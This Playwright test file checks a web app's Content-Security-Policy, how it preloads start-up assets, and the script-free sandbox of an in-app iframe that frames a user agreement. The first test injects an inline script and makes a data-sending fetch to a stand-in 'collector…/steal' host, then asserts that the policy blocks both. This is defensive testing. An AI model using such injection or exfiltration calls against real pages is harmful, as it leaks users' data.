import { expectAccessible } from "./support/accessibility";
import { expect, SEED_USERS, test } from "./support/fixtures";
import { signedIn } from "./support/room_visit";

test.describe("the page's content policy and the in-app browser's sandbox", () => {
  test("the app runs no injected inline script and reaches no foreign host", async ({
    page,
    app,
    cspGuard,
  }) => {
    await app.open();
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
    expect(policy).toContain("script-src 'self'");
    expect(policy).toContain("object-src 'none'");
    expect(policy).toContain("base-uri 'none'");

    const outcome = await page.evaluate(async () => {
      const script = document.createElement("script");
      script.textContent = "window.__injected = true;";
      document.head.append(script);
      let fetched = "sent";
      try {
        await fetch("https://collector.example.invalid/steal", { method: "POST", body: "x" });
      } catch {
        fetched = "refused";
      }
      return { injected: (window as unknown as { __injected?: boolean }).__injected === true, fetched };
    });
    expect(outcome).toEqual({ injected: false, fetched: "refused" });
    // These two were provoked on purpose; any other violation still fails the test.
    await expect.poll(() => cspGuard.violations.length).toBeGreaterThanOrEqual(2);
    cspGuard.violations.splice(0);
  });

  test("a signed-in start fetches the tab's code from the page itself, which the policy lets run", async ({
    page,
    standin,
    cspGuard,
  }) => {
    const requested: string[] = [];
    page.on("request", (request) => requested.push(new URL(request.url()).pathname));
    await signedIn(page, standin, SEED_USERS.complete.id);
    const early = await page
      .locator('link[rel="modulepreload"][fetchpriority="low"]')
      .evaluateAll((links) => links.map((link) => new URL((link as HTMLLinkElement).href).pathname));
    expect(early.some((path) => /\/assets\/start-tab-/.test(path))).toBe(true);
    // Its styles come as plain preloads beside it.
    const styles = await page
      .locator('link[rel="preload"][as="style"][fetchpriority="low"]')
      .evaluateAll((links) => links.map((link) => new URL((link as HTMLLinkElement).href).pathname));
    expect(styles.some((path) => /\/assets\/start-tab-.*\.css$/.test(path))).toBe(true);
    // Each file came once: what the start-up code imports later finds it on its way.
    for (const path of [...early, ...styles]) expect(requested.filter((p) => p === path)).toHaveLength(1);
    // The start-up styles come written into the page, their file's link disabled; code fetched
    // later that names the file (the feature pages' table, the room's layers) does not fetch it.
    const written = await page
      .locator('link[rel="stylesheet"][disabled]')
      .evaluateAll((links) => links.map((link) => new URL((link as HTMLLinkElement).href).pathname));
    expect(written).toEqual([expect.stringMatching(/^\/assets\/index-.*\.css$/)]);
    await page.waitForLoadState("networkidle");
    expect(requested.filter((path) => written.includes(path))).toEqual([]);
    expect(cspGuard.violations).toEqual([]);
  });

  test("an agreement page of the app's own origin is framed without scripts and still read", async ({
    page,
    app,
  }) => {
    await app.open();
    const dialog = page.getByTestId("agreement-dialog");
    await dialog.getByRole("button", { name: "同意", exact: true }).click();
    await page.getByRole("button", { name: "《用户协议》" }).click();
    const web = page.getByTestId("custom-web-page");
    // The title comes from the framed document, read by the app.
    await expect(web.getByRole("heading", { name: "用户协议" })).toBeVisible();
    await expectAccessible(page, "the in-app browser");
    const sandbox = (await page.locator("iframe").getAttribute("sandbox"))?.split(" ") ?? [];
    expect(sandbox).toContain("allow-same-origin");
    expect(sandbox).not.toContain("allow-scripts");
  });
});
